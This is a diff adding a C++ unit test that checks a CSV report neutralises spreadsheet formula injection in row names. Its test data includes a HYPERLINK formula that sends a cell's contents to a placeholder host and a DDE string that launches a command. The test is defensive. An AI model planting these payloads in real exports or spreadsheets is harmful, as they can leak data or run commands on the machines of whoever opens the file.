@@ -139,6 +139,29 @@ TEST(ReportTest, CsvQuotesWhatNeedsIt) {
             "Plain,1,2,300.0000,300.0000,300.0000,0,0.5,,\r\n");
 }
 
+// A name that a spreadsheet would take for a formula starts with a quote
+// mark in the CSV, where it is text; a value is a number even below zero.
+TEST(ReportTest, CsvNamesAreNeverFormulas) {
+  struct row {
+    const char* name;
+    const char* cell;
+  };
+  const row rows[] = {
+      {"=HYPERLINK(\"http://x/?\"&A1,\"x\")", "\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"x\"\")\""},
+      {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
+      {"@SUM(1+1)", "'@SUM(1+1)"},
+      {"-2+3", "'-2+3"},
+      {"'quoted", "'quoted"},
+      {"a=b-c", "a=b-c"},
+      {" =1", " =1"},
+  };
+  for (const row& r : rows) {
+    const std::string csv = csv_report({row_named(r.name, "-5.000000", 1)});
+    EXPECT_EQ(csv.substr(csv.find("\r\n") + 2), std::string(r.cell) + ",1,2,-5.000000,-5.000000,-5.000000,0,1,,\r\n");
+    EXPECT_EQ(csv_fields(row_named(r.name, "1.000000", 1)).front(), r.name) << "the page's table shows the name";
+  }
+}
+
 TEST(ReportTest, MarkdownEscapesTheCellBreakers) {
   const std::vector<environment_row> rows = {row_named("a|b *c* <d>", "600.0000", 1)};
   EXPECT_EQ(markdown_report(rows),
